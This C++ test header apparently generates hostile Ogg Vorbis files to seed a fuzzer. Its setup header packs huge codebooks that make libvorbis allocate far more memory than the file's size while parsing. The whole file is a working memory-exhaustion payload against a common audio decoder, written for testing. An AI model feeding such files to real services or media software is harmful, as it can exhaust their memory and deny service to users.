#pragma once
// A hostile Ogg Vorbis file: its setup header holds huge codebooks, each entry a few
// bits of the file or none and several bytes of libvorbis's memory while it reads the
// header. Nothing follows the codebooks, so the stream is refused in the end. The
// fuzzer's codebook seeds are made by this.
#include <ogg/ogg.h>

#include <cstddef>
#include <string>

namespace testsound {

// Below 2^23 entries of one dimension: the most a codebook may hold.
constexpr long kMaxCodebookEntries = (1L << 23) - 1;

enum class CodeLengths {
    kSparse,   // every entry unused, one bit each, and a one-bit value per entry
    kOrdered,  // all entries of one length, said in one number: no bits per entry
};

namespace attack {

// Bits from the low end of each byte up, as Vorbis packs them. libogg's own packer grows
// its buffer 256 bytes at a time, which takes minutes for megabytes under the sanitizers.
class Bits {
public:
    void Write(unsigned long value, int count)
    {
        for (int i = 0; i < count; ++i)
            Bit((value >> i) & 1);
    }
    void Zeros(long count)
    {
        for (; count > 0 && used < 8; --count)
            Bit(0);
        bytes.append(static_cast<size_t>(count / 8), '\0');
        for (count %= 8; count > 0; --count)
            Bit(0);
    }
    std::string bytes;

private:
    void Bit(unsigned long bit)
    {
        if (used == 8) {
            bytes.push_back('\0');
            used = 0;
        }
        bytes.back() = static_cast<char>(static_cast<unsigned char>(bytes.back()) | bit << used);
        ++used;
    }
    int used = 8;  // bits of the last byte taken
};

inline void WriteTag(Bits& bits, int type)
{
    bits.Write(static_cast<unsigned long>(type), 8);
    for (const char letter : std::string("vorbis"))
        bits.Write(static_cast<unsigned char>(letter), 8);
}

inline int BitsFor(long value)
{
    int bits = 0;
    for (; value > 0; value >>= 1)
        ++bits;
    return bits;
}

// libvorbis keeps a byte of length for each entry, and a long for each sparse value.
inline void WriteCodebook(Bits& bits, long entries, CodeLengths lengths)
{
    bits.Write(0x564342, 24);  // sync pattern
    bits.Write(1, 16);         // dimensions
    bits.Write(static_cast<unsigned long>(entries), 24);
    if (lengths == CodeLengths::kOrdered) {
        // Codes as long as the entries need; all of them in one count.
        bits.Write(1, 1);
        bits.Write(static_cast<unsigned long>(BitsFor(entries) - 1), 5);
        bits.Write(static_cast<unsigned long>(entries), BitsFor(entries));
        bits.Write(0, 4);  // no values
        return;
    }
    bits.Write(0, 1);  // unordered
    bits.Write(1, 1);  // sparse
    bits.Zeros(entries);
    bits.Write(2, 4);   // one value per entry and dimension
    bits.Write(0, 32);  // minimum
    bits.Write(0, 32);  // delta
    bits.Write(0, 4);   // one bit per value
    bits.Write(0, 1);   // not a sequence
    bits.Zeros(entries);
}

inline void AppendPages(ogg_stream_state& stream, Bits& bits, long packetNumber, std::string& file)
{
    ogg_packet packet{};
    packet.packet = reinterpret_cast<unsigned char*>(bits.bytes.data());
    packet.bytes = static_cast<long>(bits.bytes.size());
    packet.b_o_s = packetNumber == 0;
    packet.packetno = packetNumber;
    ogg_stream_packetin(&stream, &packet);
    ogg_page page;
    while (ogg_stream_flush(&stream, &page)) {
        file.append(reinterpret_cast<const char*>(page.header), static_cast<size_t>(page.header_len));
        file.append(reinterpret_cast<const char*>(page.body), static_cast<size_t>(page.body_len));
    }
    bits = Bits();
}

}  // namespace attack

// The file's bytes: a mono identification header, an empty comment header and a setup
// header of `books` codebooks of `entries` entries each (1 to 256 books), as the one
// logical stream of that serial number.
inline std::string CodebookAttack(int books, long entries, CodeLengths lengths, int serial = 0x424f4f4b)
{
    std::string file;
    ogg_stream_state stream;
    ogg_stream_init(&stream, serial);
    attack::Bits bits;

    attack::WriteTag(bits, 1);
    bits.Write(0, 32);      // version
    bits.Write(1, 8);       // channels
    bits.Write(44100, 32);  // rate
    bits.Zeros(3 * 32);     // no bitrates
    bits.Write(8, 4);       // short blocks of 256
    bits.Write(11, 4);      // long blocks of 2048
    bits.Write(1, 1);       // framing
    attack::AppendPages(stream, bits, 0, file);

    attack::WriteTag(bits, 3);
    bits.Write(0, 32);  // no vendor
    bits.Write(0, 32);  // no comments
    bits.Write(1, 1);   // framing
    attack::AppendPages(stream, bits, 1, file);

    attack::WriteTag(bits, 5);
    bits.Write(static_cast<unsigned long>(books - 1), 8);
    for (int book = 0; book < books; ++book)
        attack::WriteCodebook(bits, entries, lengths);
    attack::AppendPages(stream, bits, 2, file);

    ogg_stream_clear(&stream);
    return file;
}

}  // namespace testsound
